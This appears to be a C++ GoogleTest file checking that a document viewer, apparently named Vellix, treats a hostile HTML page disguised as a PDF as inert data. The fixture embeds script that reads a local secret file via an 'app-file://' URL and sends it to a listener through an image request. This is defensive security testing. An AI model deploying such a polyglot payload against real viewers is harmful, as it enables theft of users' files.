// A file that a stranger sends the user, opened as a user would open it: it
// begins like a PDF but is a web page whose script tries to read another of
// the user's files and to send it out. It must stay data: nothing of it runs,
// nothing reaches the network, and the window keeps the application's page.
#include <gtest/gtest.h>
#include <unistd.h>

#include <chrono>
#include <string>

#include "loopback_listener.hpp"
#include "paths.hpp"
#include "process.hpp"
#include "trace.hpp"
#include "x11.hpp"

namespace {

using namespace std::chrono_literals;

// What the page paints once it has read the secret; nothing else is this green.
constexpr support::Pixel kLeakGreen{0x00, 0xff, 0x00};

std::string hostile_page(const std::string& secret_path, const std::string& listener) {
  return "%PDF-<!DOCTYPE html><html><body><script>\n"
         "new Image().src = '" + listener + "/ran';\n"
         "fetch('app-file://localhost/' + encodeURIComponent('" + secret_path + "'))\n"
         "  .then((response) => response.text())\n"
         "  .then((text) => {\n"
         "    document.body.style.cssText = 'margin:0;background:#00ff00;font-size:64px';\n"
         "    document.body.textContent = text;\n"
         "    new Image().src = '" + listener + "/leak?' + encodeURIComponent(text);\n"
         "  });\n"
         "</script></body></html>\n";
}

// The round about button in the page's bottom-right corner: accent-coloured,
// though blended with whatever lies under it.
bool shows_about_button(const support::Image& screen) {
  int teal = 0;
  for (int y = screen.height - 50; y < screen.height; ++y) {
    for (int x = screen.width - 50; x < screen.width; ++x) {
      const support::Pixel p = screen.at(x, y);
      if (p.g - p.r > 80 && p.b - p.r > 80) ++teal;
    }
  }
  return teal > 300;
}

struct HostileCase {
  const char* name;
  const char* written_as;  // the file on disk
  const char* opened_as;   // what the user opens: the file, or a link to it
  const char* title;       // the canonical file's name, as the window shows it
};

void PrintTo(const HostileCase& c, std::ostream* out) { *out << c.name; }

class HostileFile : public ::testing::TestWithParam<HostileCase> {
 protected:
  support::Display display;
  support::TempDir dir;
  support::LoopbackListener listener;
};

TEST_P(HostileFile, StaysDataAndReachesNothing) {
  const HostileCase& c = GetParam();
  const std::string secret = dir.write("gizli.txt", "parola-4711");
  const std::string written = dir.write(c.written_as, hostile_page(secret, listener.address()));
  std::string opened = written;
  if (std::string(c.opened_as) != c.written_as) {
    opened = dir.path() + "/" + c.opened_as;
    ASSERT_EQ(symlink(written.c_str(), opened.c_str()), 0);
  }

  // The shell's trace tells what the file was served as.
  support::Process vellix({{support::switched_vellix_binary(), opened}, {{"VELLIX_TEST_SWITCHES", "trace"}}, {}});
  const std::string title = std::string(c.title) + " — Vellix";
  const auto window = support::await_window_titled(display, title);
  ASSERT_TRUE(window) << vellix.standard_error();

  // The engine's viewer has read the file; only a document that is not a
  // PDF could run script, and the file is never served as one.
  const std::string served = "file bytes served: ";
  ASSERT_TRUE(support::await_events(vellix, served)) << vellix.standard_error();
  for (const std::string& event : support::events_beginning(vellix.standard_error(), served)) {
    EXPECT_TRUE(event.ends_with(" as application/pdf")) << event;
  }
  EXPECT_TRUE(listener.requests().empty()) << listener.requests().front();
  const support::Image screen = display.capture(*window);
  EXPECT_EQ(screen.count(kLeakGreen), 0u);
  // The about button, in the corner of the application's page, is still there.
  EXPECT_TRUE(shows_about_button(screen));
  EXPECT_EQ(display.windows_titled(title).size(), 1u);
}

INSTANTIATE_TEST_SUITE_P(
    Opened, HostileFile,
    ::testing::Values(HostileCase{"WebPageBehindALinkNamedLikeAPdf", "sayfa.html", "belge.pdf", "sayfa.html"},
                      HostileCase{"WebPageNamedLikeAPdf", "belge.pdf", "belge.pdf", "belge.pdf"}),
    [](const auto& test) { return std::string(test.param.name); });

}  // namespace
